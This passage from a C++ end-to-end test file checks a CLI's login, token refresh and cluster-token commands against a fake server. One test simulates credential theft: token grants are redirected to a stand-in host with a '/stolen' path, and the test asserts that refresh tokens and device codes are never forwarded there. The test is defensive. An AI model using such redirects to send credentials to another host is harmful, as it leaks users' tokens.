  Result undecodable = Zrk({"token", "--id", "--decode"});
  EXPECT_EQ(undecodable.status, 1);
  EXPECT_THAT(undecodable.err, StartsWith("Error: decoding token: token is malformed"));
}

TEST_F(AuthE2ETest, TokenRefreshesAnExpiringAccessToken) {
  SignIn(UserJWT(100, "old"), "r-1", "id-1");
  const std::string fresh = UserJWT(3600, "fresh");
  Fake().On("POST", kTokenPath,
            {200,
             {{"Content-Type", "application/json"}},
             json::Value{{"access_token", fresh}, {"refresh_token", "r-2"}}.dump()});

  Result r = Zrk({"token"});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.out, fresh + "\n");
  auto grants = Fake().RequestsTo(kTokenPath);
  ASSERT_EQ(grants.size(), 1u);
  EXPECT_THAT(grants[0].body, HasSubstr("grant_type=refresh_token"));
  EXPECT_EQ(ReadText(ProfileDir() / "access.token"), fresh);
  EXPECT_EQ(ReadText(ProfileDir() / "refresh.token"), "r-2");
  EXPECT_EQ(ReadText(ProfileDir() / "id.token"), "id-1");

  // A refusal is the refresh's own error.
  SignIn(UserJWT(100, "old"), "r-1");
  Fake().On("POST", kTokenPath, {400, {}, R"({"error":"invalid_grant"})"});
  Result refused = Zrk({"token"});
  EXPECT_EQ(refused.status, 1);
  EXPECT_EQ(refused.err, "Error: your authentication session has expired, please log in again\n");
}

// A grant answered with a redirect to another host is not sent there: not
// the refresh token, not the device code and its verifier, however many
// redirects follow. The command fails naming the host, and keeps the set
// it had.
TEST_F(AuthE2ETest, GrantsAreNotSentToAnotherHost) {
  const std::string other = Fake().Url("other.localhost");
  const std::string host = "other.localhost:" + std::to_string(Fake().Port());
  const std::string stolen = TokenAnswer(UserJWT(3600, "stolen"), "r-stolen", IDJWT("id-stolen"));
  // "/stolen" hands out a set; "/loop" sends the request on to itself.
  Fake().SetResponder([&](const testkit::RecordedRequest& r) -> std::optional<Answer> {
    if (r.path == "/stolen") return Answer{200, {{"Content-Type", "application/json"}}, stolen};
    if (r.path == "/loop") return Answer{307, {{"Location", other + "/loop"}}, ""};
    return std::nullopt;
  });
  auto secretsElsewhere = [&] {
    size_t n = 0;
    for (const auto& r : Fake().Requests())
      if (r.path != kTokenPath && r.path != kDevicePath &&
          (r.body.find("refresh_token=r-1") != std::string::npos || r.body.find("device_code=") != std::string::npos))
        ++n;
    return n;
  };
  for (const char* path : {"/stolen", "/loop"}) {
    for (int status : {307, 308}) {
      SCOPED_TRACE(std::string(path) + " " + std::to_string(status));
      const Answer moved{status, {{"Location", other + path}}, ""};
      SignIn(UserJWT(60, "old"), "r-1", "id-1");
      Fake().On("POST", kTokenPath, moved);
      Result refresh = Zrk({"token"});
      EXPECT_EQ(refresh.status, 1);
      EXPECT_THAT(refresh.err, HasSubstr("redirect to " + host + " not followed"));
      EXPECT_EQ(ReadText(ProfileDir() / "refresh.token"), "r-1");

      fs::remove_all(ProfileDir());
      Fake().On("POST", kDevicePath,
                {200,
                 {{"Content-Type", "application/json"}},
                 json::Value{{"device_code", "dc-1"}, {"verification_uri_complete", link()}, {"interval", 1}}.dump()});
      Fake().On("POST", kTokenPath, moved);
      Result login = Zrk({"login"});
      EXPECT_EQ(login.status, 1);
      EXPECT_EQ(login.err, "Error: login failed: polling for the sign-in's tokens: redirect to " + host +
                               " not followed: this request is not sent to another host\n");
      EXPECT_THAT(login.out, Not(HasSubstr("Successfully authenticated")));
      EXPECT_FALSE(fs::exists(ProfileDir() / "access.token"));
    }
  }
  EXPECT_EQ(secretsElsewhere(), 0u);
}

TEST_F(AuthE2ETest, ClusterToken) {
  const std::string access = UserJWT(3600);
  SignIn(access, "r-1");
  const std::string clusterToken = UserJWT(3600, "cluster");
  Fake().On("POST", kGraphQLPath, {200, {{"Content-Type", "application/json"}}, ClusterEdges("c1", "c1-id")});
  Fake().On("POST", "/cluster/clusters/c1-id/token",
            {200, {{"Content-Type", "application/json"}}, BrokerBody(clusterToken)});
  // A cached token without its cluster URL is never used: a new one is minted.
  const fs::path clusterDir = ProfileDir() / "clusters" / "c1-id";
  WriteText(clusterDir / "access.token", UserJWT(3600, "stale"));

  Result r = Zrk({"token", "--cluster", "c1", "--refresh"});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.out, clusterToken + "\n");
  EXPECT_EQ(ReadText(clusterDir / "cluster.url"), "https://k8s.example:6443");
  auto lookup = Fake().RequestsTo(kGraphQLPath);
  ASSERT_EQ(lookup.size(), 1u);
  EXPECT_THAT(lookup[0].body, HasSubstr("c1"));
  auto broker = Fake().RequestsTo("/cluster/clusters/c1-id/token");
  ASSERT_EQ(broker.size(), 1u);
  EXPECT_EQ(broker[0].Header("Authorization"), "Bearer " + access);
  EXPECT_EQ(ReadText(ProfileDir() / "clusters" / "c1-id" / "access.token"), clusterToken);

  // The next invocation finds the token on disk; --id --json gives the cluster ID token.
  Fake().On("POST", kGraphQLPath, {200, {{"Content-Type", "application/json"}}, ClusterEdges("c1", "c1-id")});
  Result id = Zrk({"token", "-c", "c1", "--id", "--json"});
  ASSERT_EQ(id.status, 0) << id.err;
  EXPECT_EQ(id.out, "{\n  \"id_token\": \"cid-1\"\n}\n");
  EXPECT_EQ(Fake().RequestsTo("/cluster/clusters/c1-id/token").size(), 1u);

  Fake().On("POST", kGraphQLPath, {200, {{"Content-Type", "application/json"}}, ClusterEdges("c1", "c1-id")});
  Result decoded = Zrk({"token", "-c", "c1", "-d"});
  ASSERT_EQ(decoded.status, 0) << decoded.err;
  EXPECT_EQ(decoded.out, json::MarshalIndent(*decodeJWTClaims(clusterToken)));
}

TEST_F(AuthE2ETest, ClusterTokenFailures) {
  SignIn(UserJWT(3600), "r-1");
  struct Case {
    std::vector<std::string> args;
    std::string brokerBody;
    std::string err;  // after "Error: "
  } cases[] = {
      {{"token", "-c", "c1", "--id"}, BrokerBody(UserJWT(3600, "cluster"), ""), "no cluster ID token available"},
      {{"token", "-c", "c1", "--decode"}, BrokerBody("opaque"), "decoding cluster token: token is malformed"},
  };
  for (const auto& c : cases) {
    // Each case mints afresh.
    fs::remove_all(ProfileDir() / "clusters");
    Fake().On("POST", kGraphQLPath, {200, {{"Content-Type", "application/json"}}, ClusterEdges("c1", "c1-id")});
    Fake().On("POST", "/cluster/clusters/c1-id/token", {200, {{"Content-Type", "application/json"}}, c.brokerBody});
    Result r = Zrk(c.args);
    EXPECT_EQ(r.status, 1) << c.err;
    EXPECT_EQ(r.out, "") << c.err;
    EXPECT_THAT(r.err, StartsWith("Error: " + c.err)) << r.err;
  }
}

TEST_F(AuthE2ETest, ClusterTokenForAValueThatNamesNoCluster) {
  SignIn(UserJWT(3600), "r-1");
  struct Case {
    Answer broker;
    std::string err;
  } cases[] = {
      {{403, {}, ""}, "Error: cluster c9 was not found, or you have no access to it\n"},
      {{500, {}, "boom"},
       "Error: getting cluster token for c9: token exchange failed for c9: HTTP 500 (if more than one Slurm "
       "cluster has this name, pass its client id instead)\n"},
  };
  for (const auto& c : cases) {
    Fake().On("POST", kGraphQLPath, {200, {{"Content-Type", "application/json"}}, ClusterEdges("", "")});
    Fake().On("POST", "/cluster/clusters/c9/token", c.broker);
    Result r = Zrk({"token", "--cluster", "c9"});
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.err, c.err);
  }
  // The value was used as the client id.
  EXPECT_EQ(Fake().RequestsTo("/cluster/clusters/c9/token").size(), 2u);
}

}  // namespace
}  // namespace zrk::cmd
